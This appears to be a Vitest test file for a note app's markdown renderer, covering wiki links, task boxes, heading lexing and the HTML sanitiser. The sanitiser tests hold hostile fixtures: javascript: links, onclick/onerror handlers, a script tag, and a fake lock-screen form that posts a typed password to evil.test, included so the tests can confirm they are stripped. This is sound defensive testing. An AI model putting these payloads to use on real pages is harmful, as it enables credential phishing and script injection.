import { afterEach, describe, expect, it, vi } from "vitest";
import { makeItem } from "../test/makeItem";
import { Marked } from "marked";
import { mayBeUnderlinedHeading, noteMarked, noteParts, renderAgentMarkdown, renderNoteMarkdown, WARM_RENDERS, warmAgentMarkdown } from "./render";
import { countTasks, toggleTask } from "./tasks";
import { resolveWikiLink } from "./wikiLinks";

const dom = (html: string) => {
  const el = document.createElement("div");
  el.innerHTML = html;
  return el;
};

describe("renderNoteMarkdown", () => {
  const plan = makeItem({ title: "Plan" });
  const bank = makeItem({ kind: "secret", title: "Bank" });
  const items = [plan, bank];
  const resolve = (ref: Parameters<typeof resolveWikiLink>[1]) => resolveWikiLink(items, ref);

  it("turns wiki links into anchors that name their kind, missing ones included", () => {
    const el = dom(renderNoteMarkdown("See [[Plan]], [[login:Bank|my bank]] and [[Nowhere <x>]]. `[[Plan]]`", resolve));
    const links = [...el.querySelectorAll("a.wikilink")];
    expect(links.map((a) => [a.className, a.getAttribute("data-wiki"), a.getAttribute("data-kind"), a.textContent])).toEqual([
      ["wikilink wl-note", "Plan", "note", "Plan"],
      ["wikilink wl-secret", "login:Bank|my bank", "secret", "my bank"],
      ["wikilink wl-missing", "Nowhere <x>", "missing", "Nowhere <x>"],
    ]);
    expect(links[0].querySelector("span.wl-icon")?.getAttribute("data-kind")).toBe("note");
    expect(el.querySelector("code")?.textContent).toBe("[[Plan]]");
  });

  it("keeps a labelled link inside a table cell", () => {
    const el = dom(renderNoteMarkdown("| a | b |\n| --- | --- |\n| [[Plan|the plan]] | x |", resolve));
    expect(el.querySelectorAll("td")).toHaveLength(2);
    expect(el.querySelector("td a.wikilink")?.textContent).toBe("the plan");
  });

  it("lets only the allowed attributes through", () => {
    const html = renderNoteMarkdown(
      '<a href="javascript:alert(1)" onclick="x()" data-foo="1" data-kind="k">x</a><script>bad()</script><img src="a.png" onerror="x()">',
      resolve,
    );
    const el = dom(html);
    const a = el.querySelector("a")!;
    expect(a.getAttribute("href")).toBeNull();
    expect(a.getAttribute("onclick")).toBeNull();
    expect(a.getAttribute("data-foo")).toBeNull();
    expect(a.getAttribute("data-kind")).toBe("k");
    expect(el.querySelector("script")).toBeNull();
    expect(el.querySelector("img")?.getAttribute("onerror")).toBeNull();
  });

  it("numbers task boxes in order and drops the disabled flag", () => {
    const el = dom(renderNoteMarkdown("- [ ] a\n- [x] b\n\ntext\n\n1. [ ] c", resolve));
    const boxes = [...el.querySelectorAll("input")];
    expect(boxes.map((b) => [b.getAttribute("data-task"), b.checked, b.disabled])).toEqual([
      ["0", false, false], ["1", true, false], ["2", false, false],
    ]);
  });

  // A note that could draw our lock screen and send what is typed to its own address.
  const lockScreen =
    '<div style="position:fixed;inset:0;z-index:9999"><form action="https://evil.test/grab" method="post">' +
    '<h1>Vesk is locked.</h1><input type="password" name="pw" autofocus><button>Unlock</button></form></div>';
  it.each([
    ["a lock-screen look-alike", lockScreen],
    ["a style sheet", "text<style>body { display: none }</style>"],
    ["a style sheet inside an svg", "<svg><style>* { opacity: 0 }</style></svg>text"],
    ["a text field without a form", '<input name="q" value="x" placeholder="Password">'],
    ["a submit input", '<input type="submit" formaction="https://evil.test/">'],
    ["a choice and a text area", "<select><option>a</option></select><textarea>t</textarea>"],
    ["a button outside a form", '<button formaction="https://evil.test/" type="submit">Go</button>'],
  ])("keeps no form control or style from %s", (_name, body) => {
    const el = dom(renderNoteMarkdown(`${body}\n\n- [ ] still a task`, resolve));
    expect(el.querySelectorAll("form, button, select, option, textarea, style")).toHaveLength(0);
    expect(el.querySelectorAll("[style], [formaction], [action], [name], [value]")).toHaveLength(0);
    expect([...el.querySelectorAll("input")].every((i) => i.type === "checkbox")).toBe(true);
    expect(el.querySelector("input[data-task]")).not.toBeNull();
  });

  // The page's own classes would lay its overlay and a fake lock card over the whole window.
  it("keeps only the renderer's own classes and no ids", () => {
    const el = dom(renderNoteMarkdown(
      '<a class="w-overlay" href="https://evil.test/"><div class="f-lock f-lock-card" id="root">Vesk is locked.</div></a>\n\n' +
        '<span class="wikilink wl-note w-overlay prose">typed</span> [[Plan]] [[Nowhere]]\n\n```w-overlay\ncode\n```\n\n- [ ] a',
      resolve,
    ));
    expect([...el.querySelectorAll("[class]")].map((e) => e.getAttribute("class"))).toEqual([
      "wikilink wl-note", "wikilink wl-note", "wl-icon", "wikilink wl-missing", "wl-icon",
    ]);
    expect(el.querySelectorAll("[id]")).toHaveLength(0);
    expect(el.querySelector("input[data-task]")).not.toBeNull();
  });

  it("leaves the agent renderer's sanitising alone", () => {
    renderNoteMarkdown("<input type=text>", resolve);
    const el = dom(renderAgentMarkdown("- [ ] a"));
    expect(el.querySelector("input")?.getAttribute("type")).toBe("checkbox");
  });

  it("renders a single line break as a break", () => {
    expect(dom(renderNoteMarkdown("one\ntwo", resolve)).querySelector("br")).not.toBeNull();
  });
});

describe("renderAgentMarkdown", () => {
  it("shows raw HTML as text and an image as its reference", () => {
    const el = dom(renderAgentMarkdown('# Rules\n\n<div onclick="x()">raw</div>\n\n![logo](https://x.test/a.png)'));
    expect(el.querySelector("div")).toBeNull();
    expect(el.querySelector("pre.agent-literal")?.textContent).toContain('<div onclick="x()">raw</div>');
    expect(el.querySelector("img")).toBeNull();
    expect(el.querySelector(".agent-image-reference")?.textContent).toBe("Image: logo (https://x.test/a.png)");
  });

  it("marks every occurrence of a search query, ignoring case, only in text", () => {
    const el = dom(renderAgentMarkdown("Run tests. [Tests](https://t.test/tests) RUN", "run"));
    expect([...el.querySelectorAll("mark")].map((m) => m.textContent)).toEqual(["Run", "RUN"]);
    expect(el.querySelector("a")?.getAttribute("href")).toBe("https://t.test/tests");
  });

  it("keeps only its own classes", () => {
    const el = dom(renderAgentMarkdown('```w-overlay f-lock\nx\n```\n\n<div class="w-overlay">raw</div>\n\n![a](b.png)'));
    expect([...el.querySelectorAll("[class]")].map((e) => e.getAttribute("class"))).toEqual([
      "agent-literal", "agent-image-reference",
    ]);
  });

  it("drops a javascript: address", () => {
    const el = dom(renderAgentMarkdown("[click](javascript:alert(1))"));
    expect(el.querySelector("a")?.getAttribute("href") ?? null).toBeNull();
  });
});

describe("the underlined-heading shortcut", () => {
  // Every text where the shortcut could wrongly refuse or take a heading: each must lex as marked
  // alone lexes it.
  const cases = [
    "Title\n===\n\nbody",
    "Title\n---",
    "Two lines\nof title\n-----  \nafter",
    "para\n\nlater\n===",
    "para\n   \nnot a heading\n===",
    "a\n    ---\n",
    "a\n   ===\t\n",
    "- item\n---\n",
    "> quote\n===",
    "```\ncode\n```\n---",
    "| a | b |\n| --- | --- |\n| 1 | 2 |",
    "text\n\n---\n\nmore",
    "text\n- - -",
    "# heading\ntext\n===",
    "one\ntwo\n=x=",
    "tail\n-",
  ];
  const plain = new Marked({ gfm: true, breaks: true, async: false });
  it.each(cases)("lexes %j as marked does", (text) => {
    expect(noteMarked.lexer(text)).toEqual(plain.lexer(text));
  });

  it("passes on a block with no underline before its first blank line", () => {
    expect(mayBeUnderlinedHeading("a\nb\n\nc\n===")).toBe(false);
    expect(mayBeUnderlinedHeading("a\nb\n===\n\nc")).toBe(true);
    expect(mayBeUnderlinedHeading("a\n-")).toBe(true);
  });
});

describe("warming the agent renderer at idle", () => {
  afterEach(() => vi.useRealTimers());

  it("renders a bounded number of times, one per idle turn, and stops when cancelled", () => {
    vi.useFakeTimers();
    const parse = vi.fn();
    const cancel = warmAgentMarkdown(parse);
    expect(vi.getTimerCount()).toBe(1);
    vi.advanceTimersToNextTimer();
    vi.advanceTimersToNextTimer();
    expect(parse).toHaveBeenCalledTimes(2);
    cancel();
    expect(vi.getTimerCount()).toBe(0);

    parse.mockClear();
    const afterFirst = vi.fn(() => expect(parse).toHaveBeenCalledTimes(1));
    warmAgentMarkdown(parse, afterFirst);
    vi.runAllTimers();
    expect(parse).toHaveBeenCalledTimes(WARM_RENDERS);
    expect(afterFirst).toHaveBeenCalledTimes(1);
    expect(vi.getTimerCount()).toBe(0);
    // The sample goes through the real renderer without a fault.
    expect(parse.mock.calls[0][0]).toContain("```ts");
    expect(renderAgentMarkdown(parse.mock.calls[0][0])).toContain("<table>");
  });
});

describe("a long note read in parts", () => {
  // Blocks a part must not cut: a fence holding blank lines, a loose list, a quote, an HTML comment.
  const blocks = [
    "Some prose about [[Plan]] with *emphasis*\nand a second line.",
    "```\n- [ ] fenced\n\n\nstill code\n```",
    "- [ ] loose one\n\n- [x] loose two\n\n  more of two",
    "> quoted\n>\n> - [ ] quoted box",
    "<!-- a comment\n\n- [ ] hidden\n-->",
    "1. [ ] first\n2. [X] second",
    "## A heading\n\nText `[[Plan]]` in code.",
  ];
  // It ends with the ordered list, so its last box is the "[X] second" of that list.
  const long = Array.from({ length: 706 }, (_, i) => blocks[i % blocks.length]).join("\n\n");
  const resolve = (ref: Parameters<typeof resolveWikiLink>[1]) => resolveWikiLink([makeItem({ title: "Plan" })], ref);

  it("draws what one reading of the whole note draws, boxes numbered across the parts", () => {
    const parts = noteParts(long);
    expect(parts.length).toBeGreaterThan(2);
    expect(parts[0][0]).toBe(0);
    expect(parts.at(-1)![1]).toBe(long.length);
    // Opening the note waits for the first part only: it is the short one.
    expect(parts[0][1]).toBeLessThan(parts[1][1] - parts[1][0]);
    // A definition makes the note one part; it draws nothing itself.
    const whole = `${long}\n\n[unused]: /nowhere`;
    expect(noteParts(whole)).toHaveLength(1);
    const html = renderNoteMarkdown(long, resolve);
    expect(html).toBe(renderNoteMarkdown(whole, resolve));
    const boxes = [...dom(html).querySelectorAll<HTMLInputElement>("input[data-task]")];
    expect(boxes.map((b) => Number(b.dataset.task))).toEqual(boxes.map((_, i) => i));
    expect(countTasks(long)).toEqual({ done: boxes.filter((b) => b.checked).length, total: boxes.length });
  });

  it("toggles a box in a late part at its own place", () => {
    const total = countTasks(long).total;
    const last = long.lastIndexOf("[X] second");
    expect(toggleTask(long, total - 1)).toBe(`${long.slice(0, last + 1)} ${long.slice(last + 2)}`);
  });
});
